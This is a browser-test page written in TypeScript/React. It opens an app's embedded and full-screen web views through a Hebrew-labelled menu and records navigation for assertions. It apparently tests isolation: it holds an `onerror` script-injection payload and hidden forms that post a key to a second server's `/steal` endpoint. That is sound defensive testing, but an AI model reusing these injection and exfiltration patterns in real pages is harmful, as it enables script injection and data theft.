// Test page: the two web views over the app's page stack, with the hub, the page navigation and the launcher recorded
// on `window` for the browser tests.
import type { ReactNode } from "react";
import "@fontsource/arimo/400.css";
import "@fontsource/arimo/700.css";
import "material-icons/iconfont/filled.css";
import "../src/app/base.css";
import "./webview.css";
import { demoConfig } from "../demo/data/config";
import { toJsonText } from "../demo/json_text";
import { Session } from "../src/util_ui/main_provider";
import { ServerState } from "../src/server_data/state";
import { loadHTML } from "../src/util/http";
import { setLauncherServices } from "../src/util/launchers";
import { recordingLauncher } from "../src/test_support/launcher";
import { DialogHost } from "../src/util_ui/dialog_host";
import { PageStack, PageStackStore, usePageStack } from "../src/util_ui/page_stack";
import { loadWebView } from "../src/util_ui/load_web_view";
import { dataAddress } from "../src/web_view/data_address";
import { WebViewPage, WebViewPage2 } from "../src/web_view/pages";
import { mountPage } from "./mount";

type Recorded = { gotos: string[]; pops: string[]; launched: string[]; session: Session };
const launcher = recordingLauncher(["http:", "https:", "mailto:", "tel:", "sms:"]);
const session = new Session();
const recorded: Recorded = { gotos: [], pops: [], launched: launcher.opened, session };
(window as Window & { __wv?: Recorded }).__wv = recorded;

const goto = (page: string, catID: number) => recorded.gotos.push(`${page}|${catID}`);

function Menu() {
  const stack = usePageStack();
  const site = `${location.origin}/site/wv/index.aspx`;
  const home = `${location.origin}/site/wv/page2.aspx`;
  const other = new URLSearchParams(location.search).get("other") ?? "";
  const hostile = `${location.origin}/site/wv/hostile.aspx?other=${encodeURIComponent(other)}`;
  const cards = JSON.stringify([{ num: "4580 **** 1234", name: "דנה 'כהן'" }]);
  const entries: [string, () => Promise<ReactNode>][] = [
    [
      "תצוגה מוטמעת",
      () =>
        Promise.resolve(
          <WebViewPage
            url={site}
            appTitle="דף האתר"
            goto={goto}
            session={session}
            homeUrl={home}
          />,
        ),
    ],
    [
      "תצוגה מלאה",
      () =>
        Promise.resolve(
          <WebViewPage2
            url={site}
            appTitle="דף האתר"
            goto={goto}
            session={session}
            homeUrl={home}
          />,
        ),
    ],
    [
      "טופס לשליחה",
      async () => {
        const inner = `<input type="hidden" name="card_list" value='${cards.replace(/'/g, "&#39;")}'><input type="hidden" name="deal" value="12">`;
        const page = await loadHTML(`${location.origin}/site/wv/form_echo.aspx`, inner);
        return loadWebView(dataAddress(page), "טופס הזמנה", { goto });
      },
    ],
    [
      "דף מקומי",
      () =>
        Promise.resolve(
          loadWebView(
            dataAddress(
              '<html><body><h2>דף מקומי</h2><a href="/site/wv/page2.aspx">לעמוד השני</a><img src=x onerror="parent.__wv.pops.push(\'script ran\')"></body></html>',
            ),
            "דף מקומי",
            { goto },
          ),
        ),
    ],
    // With "?other=" (the test's second server): a bad organisation page in either view, and a
    // self-posting page whose form goes to the other server.
    [
      "דף עוין מוטמע",
      () =>
        Promise.resolve(
          <WebViewPage url={hostile} appTitle="דף עוין" goto={goto} session={session} />,
        ),
    ],
    [
      "דף עוין מלא",
      () =>
        Promise.resolve(
          <WebViewPage2 url={hostile} appTitle="דף עוין" goto={goto} session={session} />,
        ),
    ],
    [
      "טופס לאתר אחר",
      async () => {
        const page = await loadHTML(`${other}/steal`, '<input type="hidden" name="k" value="K">');
        return loadWebView(dataAddress(page), "טופס לאתר אחר", { goto });
      },
    ],
    [
      "דף מקומי עם טופס לאתר אחר",
      () =>
        Promise.resolve(
          loadWebView(
            dataAddress(
              `<html><body><h2>טופס</h2><form action="${other}/steal" method="post"><input type="hidden" name="k" value="K"><button>שליחה</button></form></body></html>`,
            ),
            "דף מקומי",
            { goto },
          ),
        ),
    ],
    [
      "אתר אחר",
      () =>
        Promise.resolve(
          loadWebView(`${location.origin.replace("127.0.0.1", "localhost")}/x`, "אתר אחר"),
        ),
    ],
  ];
  return (
    <main className="h-menu">
      <h1 tabIndex={-1}>תצוגות אתר</h1>
      {entries.map(([label, make]) => (
        <button
          key={label}
          type="button"
          onClick={() => {
            void make().then((node) =>
              stack?.push<string>(() => node).then((result) => recorded.pops.push(result ?? "")),
            );
          }}
        >
          {label}
        </button>
      ))}
    </main>
  );
}

async function start(): Promise<void> {
  await ServerState().parseReply(toJsonText(demoConfig({ origin: location.origin })));
  setLauncherServices({ launcher });
  mountPage(
    <DialogHost>
      <PageStack store={new PageStackStore()}>
        <Menu />
      </PageStack>
    </DialogHost>,
  );
}

void start();
